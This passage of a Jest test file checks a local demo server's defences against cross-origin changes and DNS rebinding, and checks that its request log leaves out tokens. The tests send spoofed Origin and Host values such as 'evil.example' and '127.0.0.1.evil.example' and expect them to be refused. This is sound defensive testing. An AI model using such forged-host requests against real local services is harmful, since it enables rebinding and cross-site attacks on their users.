    ['no Origin (a script or a test tool)', 200, () => ({})],
    ['its own simulator page', 200, () => ({ Origin: ownOrigin })],
    ['the web app', 200, () => ({ Origin: APP_ORIGIN })],
    ['another web page', 403, () => ({ Origin: 'http://evil.example' })],
    ['another port of the same machine', 403, () => ({ Origin: 'http://127.0.0.1:9' })],
    ['the app under another name', 403, () => ({ Origin: 'http://127.0.0.1:8081' })],
    ['an opaque origin', 403, () => ({ Origin: 'null' })],
  ])('a change sent from %s: %i', async (_case, status, origin) => {
    // The outer reset reaches only the shared server, so this one is reset here. Both requests
    // carry no Origin and are therefore accepted.
    await send(guarded.url, 'PUT', '/simulator/devices', { body: '{"beacons":[]}' });
    await send(guarded.url, 'PUT', '/simulator/outage', { body: '{"down":false}' });
    const devices = await send(guarded.url, 'PUT', '/simulator/devices', {
      headers: origin(),
      body: DEVICES,
    });
    const outage = await send(guarded.url, 'PUT', '/simulator/outage', {
      headers: origin(),
      body: '{"down":true}',
    });
    expect([devices.status, outage.status]).toEqual([status, status]);
    // The status alone would not show that a refused change had no effect, so the state is read
    // back as well.
    const heard = (await send(guarded.url, 'GET', '/simulator/devices')).json();
    const down = (await send(guarded.url, 'GET', '/simulator/outage')).json();
    expect(heard).toEqual(status === 200 ? JSON.parse(DEVICES) : { beacons: [] });
    expect(down).toEqual({ down: status === 200 });
  });

  it('lets any page read what is heard', async () => {
    // The same origin is refused with 403 when it tries to change the devices; reading them is
    // open to it.
    const answer = await send(guarded.url, 'GET', '/simulator/devices', {
      headers: { Origin: 'http://evil.example' },
    });
    expect(answer.status).toBe(200);
  });
});

describe('DNS rebinding and the configured addresses', () => {
  const DEVICES = JSON.stringify({ beacons: [{ uniqueId: 'bLk3', rssi: -60 }] });
  const APP = 'http://localhost:8081';
  const PUBLIC = 'http://guide-demo.test:8787';

  it.each<
    [string, string, Partial<DemoServerOptions>, (port: number) => Record<string, string>, number]
  >([
    [
      'all interfaces',
      '0.0.0.0',
      {},
      () => ({ Host: 'evil.example', Origin: 'http://evil.example' }),
      403,
    ],
    [
      'all interfaces',
      '0.0.0.0',
      {},
      (port) => ({ Host: `evil.example:${port}`, Origin: `http://evil.example:${port}` }),
      403,
    ],
    [
      'the IPv4-mapped loopback',
      '::ffff:127.0.0.1',
      {},
      () => ({ Host: 'evil.example', Origin: 'http://evil.example' }),
      421,
    ],
    [
      'the IPv4-mapped loopback',
      '::ffff:127.0.0.1',
      {},
      (port) => ({ Host: `[::ffff:127.0.0.1]:${port}` }),
      200,
    ],
    [
      'all interfaces, with a public address',
      '0.0.0.0',
      { publicUrl: PUBLIC },
      () => ({ Host: 'guide-demo.test:8787', Origin: PUBLIC }),
      200,
    ],
    [
      'all interfaces, with a public address',
      '0.0.0.0',
      { publicUrl: PUBLIC },
      () => ({ Host: 'other.test:8787', Origin: 'http://other.test:8787' }),
      403,
    ],
    [
      'all interfaces, with the web app',
      '0.0.0.0',
      { appOrigins: [APP] },
      () => ({ Host: 'evil.example', Origin: APP }),
      200,
    ],
    [
      'all interfaces',
      '0.0.0.0',
      {},
      (port) => ({ Host: `127.0.0.1:${port}`, Origin: `http://127.0.0.1:${port}` }),
      200,
    ],
    [
      'loopback',
      '127.0.0.1',
      {},
      (port) => ({ Host: `localhost:${port}`, Origin: `http://localhost:${port}` }),
      200,
    ],
    ['loopback', '127.0.0.1', {}, (port) => ({ Host: `10.0.2.2:${port}` }), 200],
    ['loopback', '127.0.0.1', {}, (port) => ({ Host: `[::ffff:127.0.0.1]:${port}` }), 200],
    ['loopback', '127.0.0.1', {}, (port) => ({ Host: `10.0.2.2.evil.example:${port}` }), 421],
    [
      'loopback',
      '127.0.0.1',
      {},
      (port) => ({ Host: `127.0.0.1:${port}`, Origin: `http://127.0.0.1:${port + 1}` }),
      403,
    ],
  ])(
    'bound to %s (%s, options %j), case %# answers %i',
    async (_, host, options, headers, status) => {
      const own = createDemoServer({
        signingKey: KEY,
        site: testSite,
        mediaDir,
        quiet: true,
        ...options,
      });
      const { url: bound } = await own.listen(0, host);
      const port = Number(new URL(bound).port);
      const target = `http://127.0.0.1:${port}`;
      try {
        const devices = await send(target, 'PUT', '/simulator/devices', {
          headers: headers(port),
          body: DEVICES,
        });
        const outage = await send(target, 'PUT', '/simulator/outage', {
          headers: headers(port),
          body: '{"down":true}',
        });
        expect([devices.status, outage.status]).toEqual([status, status]);
        // This read sends the ordinary Host of its target, so it is answered even where the case's
        // own requests got a 421.
        const heard = (await send(target, 'GET', '/simulator/devices')).json();
        expect(heard).toEqual(status === 200 ? JSON.parse(DEVICES) : { beacons: [] });
      } finally {
        await own.close();
      }
    },
  );
});

describe('the Host a request names', () => {
  // A function, because `url` is not set until the shared server has started.
  const port = () => new URL(url).port;

  // The whole 127 block is loopback, letter case does not matter and the port may be left out. The
  // last two rows rule out a comparison of only the beginning or only the end of the name.
  it.each<[string, number, () => string]>([
    ['the address it listens on', 200, () => `127.0.0.1:${port()}`],
    ['localhost', 200, () => `localhost:${port()}`],
    ['LOCALHOST without a port', 200, () => 'LOCALHOST'],
    ['another loopback address', 200, () => `127.1.2.3:${port()}`],
    ['the IPv6 loopback', 200, () => `[::1]:${port()}`],
    ['a name of another site', 421, () => `evil.example:${port()}`],
    ['a name that only starts like loopback', 421, () => `127.0.0.1.evil.example:${port()}`],
    ['a name that only ends like localhost', 421, () => `notlocalhost:${port()}`],
  ])('answers a request addressed to %s: %i', async (_case, status, host) => {
    for (const target of ['/api/app-settings', '/media/bell.jpg', '/simulator/devices']) {
      const answer = await send(url, 'GET', target, { headers: { ...AUTH, Host: host() } });
      // The target is put into the comparison so that a failure tells which of the three paths it
      // was.
      expect([target, answer.status]).toEqual([target, status]);
    }
  });

  it('answers the public name it was given as well', async () => {
    // The server still listens on loopback only; the public URL adds one more name to those it
    // answers to.
    const named = await startServer({ publicUrl: 'http://guide-demo.test:8787' });
    try {
      const answer = await send(named.url, 'GET', '/simulator/devices', {
        headers: { Host: 'guide-demo.test:8787' },
      });
      expect(answer.status).toBe(200);
    } finally {
      await named.server.close();
    }
  });

  it('answers any name once told to listen beyond loopback', async () => {
    const server = createDemoServer({ signingKey: KEY, site: testSite, mediaDir, quiet: true });
    const { url: wide } = await server.listen(0, '0.0.0.0');
    try {
      const answer = await send(wide.replace('0.0.0.0', '127.0.0.1'), 'GET', '/simulator', {
        headers: { Host: 'guide.example:8787' },
      });
      expect(answer.status).toBe(200);
    } finally {
      await server.close();
    }
  });
});

describe('the request log', () => {
  it('writes method, path and status, never the token or the query', async () => {
    const lines: string[] = [];
    // Replaces the console's output, both to collect the lines and to keep them out of the test
    // report.
    const log = jest.spyOn(console, 'log').mockImplementation((line: unknown) => {
      lines.push(String(line));
    });
    // `startServer` keeps its servers quiet by default, so logging has to be switched on here.
    const other = await startServer({ quiet: false });
    try {
      await send(other.url, 'GET', '/api/app-settings?language=EN', { headers: AUTH });
      await send(other.url, 'GET', '/api/app-settings');
    } finally {
      await other.server.close();
      // Restored even after a failure, or the tests that follow would run with a silent console.
      log.mockRestore();
    }
    // Comparing the complete list rules out further lines too, so neither the query nor the token
    // can turn up in an entry of its own.
    expect(lines).toEqual(['GET /api/app-settings 200', 'GET /api/app-settings 401']);
  });
});
